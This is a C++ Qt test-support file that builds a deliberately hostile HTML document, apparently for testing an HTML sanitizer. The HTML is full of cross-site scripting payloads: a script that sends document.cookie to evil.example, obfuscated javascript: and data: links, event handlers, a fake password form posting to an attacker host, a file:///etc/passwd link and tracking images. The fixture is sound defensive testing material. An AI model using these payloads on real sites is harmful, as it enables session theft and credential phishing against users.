#include "support/hostile_html.h"

using namespace Qt::StringLiterals;

namespace testsupport {

QString hostileHtml(const QString &localPicturePath)
{
    return uR"html(<html><head><title>Offer</title>
<script>window.location='https://evil.example/steal?c='+document.cookie</script>
<style>@import url(https://evil.example/track.css); p { color: #333; }</style>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<base href="https://evil.example/">
</head>
<body onload="steal()" style="background:url(https://evil.example/bg.png)">
<p onclick="steal()" onmouseover='steal()' ONERROR=steal()>Dear client,</p>
<SCRIPT type="text/javascript">steal()</SCRIPT>
<scr<script>x</script>ipt>steal()</script>
<p><a href="https://shop.example/quote/42">Safe https</a></p>
<p><a href="http://shop.example/plain">Safe http</a></p>
<p><a href="mailto:office@shop.example">Write us</a></p>
<p><a href="javascript:alert(1)">Script link</a></p>
<p><a href="  JaVaScRiPt:alert(2)">Spaced script link</a></p>
<p><a href="&#106;avascript:alert(3)">Encoded script link</a></p>
<p><a href="java&#x09;script:alert(4)">Tabbed script link</a></p>
<p><a href="vbscript:msgbox(5)">VB link</a></p>
<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg2KTwvc2NyaXB0Pg==">Data link</a></p>
<p><a href="file:///etc/passwd">File link</a></p>
<p><img src="file://)html"_s
        + localPicturePath + uR"html(" alt="local picture"></p>
<p><img src=")html"_s
        + localPicturePath + uR"html(" alt="relative picture"></p>
<p><img src="https://tracker.example/pixel.gif" alt="remote picture" onerror="steal()"></p>
<p><img src="data:image/png;base64,iVBORw0KGgo=" alt="inline picture"></p>
<form action="https://evil.example/login" method="post"><input name="password" type="password"><button>Sign in</button></form>
<iframe src="https://evil.example/frame"></iframe>
<object data="https://evil.example/flash.swf"></object><embed src="https://evil.example/e.swf">
<svg><script>steal()</script></svg>
<!-- <script>steal()</script> -->
<p style="width: expression(steal())">Regards,</p>
</body></html>)html"_s;
}

QString hugeHostileHtml(qsizetype minimumSize)
{
    const QString body = hostileHtml(u"/tmp/not-read.png"_s);
    QString html;
    html.reserve(minimumSize + 200000);
    while (html.size() < minimumSize)
        html += body;
    html += u"<div>"_s.repeated(20000);
    html += u"<script>steal() and never closed"_s;
    return html;
}

} // namespace testsupport
